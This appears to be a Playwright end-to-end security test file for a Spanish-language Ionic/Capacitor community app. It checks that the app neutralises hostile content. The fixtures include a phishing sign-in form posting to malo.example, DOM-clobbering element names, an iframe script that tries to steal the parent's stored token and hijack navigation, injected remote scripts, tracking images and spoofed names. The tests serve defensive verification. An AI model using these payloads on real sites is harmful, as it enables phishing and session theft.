import type { APIRequestContext, Page } from '@playwright/test';
import { DEMO_PASSWORD, MEMBERS, expect, field, seedIntroSeen, signIn, signOut, test } from './fixtures';
import { STORED_FEED_KEY, cardOf, currentScreen, feedCards, scrollToCard } from './feed-helpers';

/**
 * A colleague's post that draws a fake sign-in form and names its elements after the globals
 * that the kit and the app read (`window.Capacitor`, `window.Ionic`, `document.forms`).
 */
const PHISHING_POST = [
  '<p id="Capacitor">Tu sesión expiró. Vuelve a ingresar:</p>',
  '<form action="https://malo.example/robar" method="post" id="Ionic">',
  '<input name="password" type="password" placeholder="Contraseña">',
  '<select name="programa"><option>velt</option></select>',
  '<textarea name="nota">x</textarea>',
  '<button formaction="https://malo.example/otra">Ingresar</button>',
  '</form>',
  '<img name="CapacitorCustomPlatform" src="/media/nada.png" alt="">',
  '<a id="forms" name="getElementById" href="https://www.ordalia.example/">Más información</a>',
].join('');

async function tokenOf(request: APIRequestContext, baseUrl: string, run: string): Promise<string> {
  const reply = await request.post(`${baseUrl}/api/rest-auth/login/`, { data: { username: run, password: DEMO_PASSWORD } });
  expect(reply.ok()).toBe(true);
  return (await reply.json()).key;
}

/** The token that the app keeps for the member (the web build keeps it in localStorage). */
function storedToken(page: Page): Promise<string | null> {
  return page.evaluate(() => localStorage.getItem('CapacitorStorage.token'));
}

test.beforeEach(async ({ page }) => {
  await seedIntroSeen(page);
});

test('a post with a fake sign-in form and elements named like globals shows neither form nor clobbered globals', async ({ page, request, api }) => {
  const author = await tokenOf(request, api.url, MEMBERS.veltAndMirant);
  const posted = await request.post(`${api.url}/api/contenido/`, {
    headers: { Authorization: `Token ${author}` },
    data: { contenido: PHISHING_POST, canales: [1] },
  });
  expect(posted.status()).toBe(201);

  await signIn(page, MEMBERS.veltOnly, DEMO_PASSWORD);
  const card = cardOf(page, 'Tu sesión expiró');
  await expect(card).toBeVisible();
  await expect(card.getByRole('link', { name: 'Más información' })).toBeVisible();

  const globals = () =>
    page.evaluate(() => {
      const win = window as unknown as Record<string, unknown>;
      // The bridge's library puts its own object there once the composer loads it; never an element.
      return {
        capacitorIsElement: win.Capacitor instanceof Element,
        customPlatformIsElement: win.CapacitorCustomPlatform instanceof Element,
        ionicIsElement: win.Ionic instanceof Element,
        formsIsElement: (document.forms as unknown) instanceof Element,
        getElementById: typeof document.getElementById,
      };
    });
  const unclobbered = { capacitorIsElement: false, customPlatformIsElement: false, ionicIsElement: false, formsIsElement: false, getElementById: 'function' };
  const formParts = card.locator('.texto2html').locator('form, input, button, select, textarea, [action], [formaction]');

  await expect(formParts).toHaveCount(0);
  expect(await globals()).toEqual(unclobbered);
  const names = await card.locator('.texto2html [id], .texto2html [name]').evaluateAll((elements) =>
    elements.flatMap((element) => [element.id, element.getAttribute('name')]).filter((value): value is string => Boolean(value)),
  );
  expect(names.length).toBeGreaterThan(0);
  for (const name of names) expect(name).toMatch(/^user-content-/);

  // The composer still opens for whoever has the post in their feed, also after a reload that
  // draws the stored copy first.
  for (const round of ['first visit', 'reload']) {
    if (round === 'reload') await page.reload();
    await expect(cardOf(page, 'Tu sesión expiró'), round).toBeVisible();
    await currentScreen(page).getByRole('button', { name: 'Nueva publicación' }).click();
    await expect(field(page, 'Mensaje'), round).toBeVisible();
    await page.locator('ion-modal.contenido-new').getByRole('button', { name: 'Cancelar' }).click();
    await expect(field(page, 'Mensaje')).toBeHidden();
    expect(await globals(), round).toEqual(unclobbered);
  }
});

test('a post’s video plays in a sandboxed frame', async ({ page }) => {
  await signIn(page, MEMBERS.veltOnly, DEMO_PASSWORD);
  const card = await scrollToCard(page, 'Revive la charla sobre innovación pública');
  const frame = card.locator('iframe');
  await expect(frame).toHaveAttribute('src', /\/embed\/M7lc1UVf-VE\?controls=0$/);
  expect((await frame.getAttribute('sandbox'))?.split(/\s+/).sort()).toEqual(['allow-presentation', 'allow-same-origin', 'allow-scripts']);
  await expect(frame).toHaveAttribute('allowfullscreen', '');
});

test('a Wi-Fi sign-in page answered for the feed leaves the stored feed as it was', async ({ page }) => {
  await signIn(page, MEMBERS.veltOnly, DEMO_PASSWORD);
  await expect(feedCards(page).first()).toBeVisible();
  await expect.poll(() => page.evaluate((key) => localStorage.getItem(key), STORED_FEED_KEY)).not.toBeNull();
  const stored = await page.evaluate((key) => localStorage.getItem(key), STORED_FEED_KEY);

  let portalPages = 0;
  await page.route(
    (url) => url.pathname === '/api/contenido/',
    async (route) => {
      portalPages += 1;
      await route.fulfill({ status: 200, contentType: 'text/html', body: '<!DOCTYPE html><html><body><h1>Acepta los términos para navegar</h1></body></html>' });
    },
  );
  await page.reload();
  // A second reading means the first reply was taken for a failure, not for data.
  await expect.poll(() => portalPages, { timeout: 20_000 }).toBeGreaterThanOrEqual(2);
  expect(await page.evaluate((key) => localStorage.getItem(key), STORED_FEED_KEY)).toBe(stored);
  await expect(currentScreen(page).getByText('Acepta los términos')).toHaveCount(0);
});

test('signing out ends the session on the server too', async ({ page, request, api }) => {
  await signIn(page, MEMBERS.veltOnly, DEMO_PASSWORD);
  const token = await storedToken(page);
  expect(token).toBeTruthy();
  const profileWith = async (key: string) =>
    (await request.get(`${api.url}/api/usuario/perfil/`, { headers: { Authorization: `Token ${key}` } })).status();
  expect(await profileWith(token!)).toBe(200);

  const logout = page.waitForResponse((response) => new URL(response.url()).pathname === '/api/rest-auth/logout/');
  await signOut(page);
  expect((await logout).status()).toBe(200);
  expect(await storedToken(page)).toBeNull();
  expect(await profileWith(token!)).toBe(401);
});

test('signing out works the same against a server without the logout endpoint', async ({ page, api }) => {
  await signIn(page, MEMBERS.veltOnly, DEMO_PASSWORD);
  await api.fault({ method: 'POST', path: '/api/rest-auth/logout/', status: 404, body: { detail: 'No encontrado.' } });
  const logout = page.waitForResponse((response) => new URL(response.url()).pathname === '/api/rest-auth/logout/');
  await signOut(page);
  expect((await logout).status()).toBe(404);
  await expect(field(page, 'Ingresa tu RUN')).toBeVisible();
  await expect(page.locator('ion-toast')).toHaveCount(0);

  // And the next sign-in goes on as usual.
  await signIn(page, MEMBERS.veltOnly, DEMO_PASSWORD);
  await expect(feedCards(page).first()).toBeVisible();
});

/**
 * A course platform page turned hostile: on load, without any tap of its own, it tries to read
 * the app through its parent, open a window and move the app's page; it also offers a link that
 * would move the app when tapped.
 */
function hostileCampus(appUrl: string): string {
  return `<!DOCTYPE html><html><head><meta charset="utf-8"></head><body>
<h1>Campus tomado</h1>
<a href="${appUrl}/app/directorio" target="_top">Ir al directorio</a>
<script>
  const tried = {};
  const attempt = (name, action) => { try { tried[name] = action(); } catch (error) { tried[name] = 'refused'; } };
  attempt('parentTitle', () => parent.document.title);
  attempt('token', () => parent.localStorage.getItem('CapacitorStorage.token'));
  attempt('topAddress', () => top.location.href);
  attempt('popup', () => (window.open('https://malo.example/', '_blank') ? 'opened' : 'refused'));
  attempt('topMove', () => { top.location.href = '${appUrl}/app/notificaciones'; return 'sent'; });
  window.tried = tried;
</script></body></html>`;
}

// Arriving by the campus card matters: the frame then loads under the member's tap, whose
// activation a frame allowed to move the app on a tap would have used with no tap of its own.
for (const arrival of ['the campus card', 'its address'] as const) {
  test(`a hostile page in the campus frame, opened by ${arrival}, reaches nothing of the app, opens no window and never moves it`, async ({ page, api, baseURL }) => {
    const appUrl = new URL(baseURL!).origin;
    const campusOrigin = new URL(api.url).origin;
    expect(campusOrigin).not.toBe(appUrl);
    await page.route(
      (url) => url.origin === campusOrigin && url.pathname.startsWith('/campus'),
      (route) => route.fulfill({ status: 200, contentType: 'text/html', body: hostileCampus(appUrl) }),
    );
    const windows: string[] = [];
    page.context().on('page', (opened) => windows.push(opened.url()));
    page.on('popup', (opened) => windows.push(opened.url()));

    await signIn(page, MEMBERS.veltOnly, DEMO_PASSWORD);
    if (arrival === 'the campus card') {
      await page.goto('/app/cursos');
      await currentScreen(page).getByRole('link', { name: 'CAMPUS' }).click();
    } else {
      await page.goto('/app/cursos/campus');
    }
    const frame = currentScreen(page).locator('iframe[title="Plataforma de cursos CAMPUS"]');
    await expect(frame.contentFrame().getByRole('heading', { name: 'Campus tomado' })).toBeVisible();
    expect((await frame.getAttribute('sandbox'))?.split(/\s+/).sort()).toEqual(['allow-downloads', 'allow-forms', 'allow-same-origin', 'allow-scripts']);

    const tried = await frame.contentFrame().locator('body').evaluate(() => (window as unknown as { tried: Record<string, string> }).tried);
    expect(tried).toEqual({ parentTitle: 'refused', token: 'refused', topAddress: 'refused', popup: 'refused', topMove: 'refused' });
    // Give a navigation that slipped through the time to land before looking.
    await page.waitForTimeout(500);
    await expect(page).toHaveURL(/\/app\/cursos\/campus$/);

    // Nor does a tap on the page's own link: the page it names could be a look-alike of the app.
    await frame.contentFrame().getByRole('link', { name: 'Ir al directorio' }).click();
    await page.waitForTimeout(500);
    await expect(page).toHaveURL(/\/app\/cursos\/campus$/);
    await expect(frame.contentFrame().getByRole('heading', { name: 'Campus tomado' })).toBeVisible();
    expect(windows).toEqual([]);
    expect(await storedToken(page)).toBeTruthy();
  });
}

test('the page’s policy refuses scripts the app did not ship, while the app and its preconnect run', async ({ page, api }) => {
  await signIn(page, MEMBERS.veltOnly, DEMO_PASSWORD);
  await expect(feedCards(page).first()).toBeVisible();
  await page.reload();
  await expect(feedCards(page).first()).toBeVisible();
  // The inline preconnect ran: it is the one inline script the policy names.
  await expect(page.locator('link[rel="preconnect"]')).toHaveCount(2);
  expect(await page.locator('link[rel="preconnect"]').first().getAttribute('href')).toBe(new URL(api.url).origin);

  const ran = await page.evaluate(async () => {
    const win = window as unknown as Record<string, unknown>;
    const inline = document.createElement('script');
    inline.textContent = 'window.inlineRan = true';
    document.body.append(inline);
    const remote = document.createElement('script');
    remote.src = 'https://malo.example/x.js';
    const remoteRefused = new Promise<boolean>((resolve) => {
      remote.onerror = () => resolve(true);
      remote.onload = () => resolve(false);
    });
    document.body.append(remote);
    const handler = document.createElement('img');
    handler.setAttribute('onerror', 'window.handlerRan = true');
    handler.src = 'data:,';
    document.body.append(handler);
    const object = document.createElement('object');
    object.data = 'data:text/html,<script>parent.objectRan = true</script>';
    document.body.append(object);
    await new Promise((resolve) => setTimeout(resolve, 300));
    return { inline: win.inlineRan === true, remote: !(await remoteRefused), handler: win.handlerRan === true, object: win.objectRan === true };
  });
  expect(ran).toEqual({ inline: false, remote: false, handler: false, object: false });
});

const MARKUP = '<a href="https://malo.example/">Ingresa aquí</a><img src="https://malo.example/espia.png">';

test.describe('hostile fields from the server', () => {
  test('a notice’s sentence shows the server’s names as text, never a link or a picture', async ({ page }) => {
    await page.route(
      (url) => /\/api\/mensajeria\/notificaciones(V3)?\/$/.test(url.pathname),
      (route) =>
        route.fulfill({
          json: [
            { id: 1, notification_type: 'PUB', nombreGrupo: MARKUP, contenidoId: 101, usuario: { id: 3, perfil: { nombre: 'Ana', apellidos: 'Soto' } }, date: new Date().toISOString(), unread: false },
            { id: 2, notification_type: 'NC', contenidoId: 101, usuario: { id: 3, perfil: { nombre: MARKUP, apellidos: '' } }, date: new Date().toISOString(), unread: false },
            { id: 3, notification_type: MARKUP, contenidoId: null, date: new Date().toISOString(), unread: false },
          ],
        }),
    );
    const remote: string[] = [];
    await page.route('https://malo.example/**', (route) => {
      remote.push(route.request().url());
      return route.abort();
    });
    await signIn(page, MEMBERS.veltOnly, DEMO_PASSWORD);
    await page.goto('/app/notificaciones');
    const sentences = currentScreen(page).locator('.notificacion-texto');
    await expect(sentences).toHaveCount(3);
    for (const sentence of await sentences.all()) {
      await expect(sentence).toContainText(MARKUP);
      await expect(sentence.locator('a, img')).toHaveCount(0);
    }
    expect(remote).toEqual([]);
  });

  test('a post’s remote picture loads without telling its host where it is shown', async ({ page, request, api }) => {
    const author = await tokenOf(request, api.url, MEMBERS.veltAndMirant);
    const posted = await request.post(`${api.url}/api/contenido/`, {
      headers: { Authorization: `Token ${author}` },
      data: { contenido: '<p>Mira el afiche</p><img src="https://espia.example/afiche.png" referrerpolicy="unsafe-url">', canales: [1] },
    });
    expect(posted.status()).toBe(201);
    const referrers: Array<string | undefined> = [];
    await page.route('https://espia.example/**', (route) => {
      referrers.push(route.request().headers()['referer']);
      return route.fulfill({ contentType: 'image/png', body: Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR4nGP4z8DwHwAFAAH/iZk9HQAAAABJRU5ErkJggg==', 'base64') });
    });
    await signIn(page, MEMBERS.veltOnly, DEMO_PASSWORD);
    const picture = cardOf(page, 'Mira el afiche').locator('.texto2html img');
    await expect(picture).toHaveAttribute('referrerpolicy', 'no-referrer');
    await expect(picture).toHaveAttribute('loading', 'lazy');
    await expect.poll(() => referrers.length).toBeGreaterThan(0);
    expect(referrers.filter(Boolean)).toEqual([]);
  });

  test('a profile’s reordered name and e-mail with extra recipients are shown as text and written to no one', async ({ page }) => {
    await page.route(
      (url) => /\/api\/usuario\/56\/$/.test(url.pathname),
      (route) =>
        route.fulfill({
          json: {
            id: 56,
            favorito: false,
            perfil: { nombre: 'Factura\u202Efdp.exe', apellidos: '', correo: 'ana@velt.example?cc=todos@velt.example&body=Clave', telefono_personal: '' },
          },
        }),
    );
    await signIn(page, MEMBERS.veltOnly, DEMO_PASSWORD);
    await page.goto('/app/directorio/56');
    const profile = currentScreen(page);
    await expect(profile.locator('.perfil-nombre')).toHaveAttribute('dir', 'auto');
    const mail = profile.locator('a.perfil-enlace', { hasText: 'ana@velt.example?cc=' });
    await expect(mail).toBeVisible();
    await expect(mail).not.toHaveAttribute('href', /.*/);
    await expect(profile.locator('a[href^="mailto:"]')).toHaveCount(0);
  });

  test('a member reply without a profile shows the error, not a blank screen', async ({ page }) => {
    await page.route(
      (url) => /\/api\/usuario\/56\/$/.test(url.pathname),
      (route) => route.fulfill({ json: { id: 56, favorito: true, perfil: null } }),
    );
    await signIn(page, MEMBERS.veltOnly, DEMO_PASSWORD);
    await page.goto('/app/directorio/56');
    await expect(currentScreen(page).getByRole('alert')).toContainText('Respuesta no válida del servidor', { timeout: 15_000 });
    await expect(currentScreen(page).getByRole('button', { name: 'Reintentar' })).toBeVisible();
  });
});
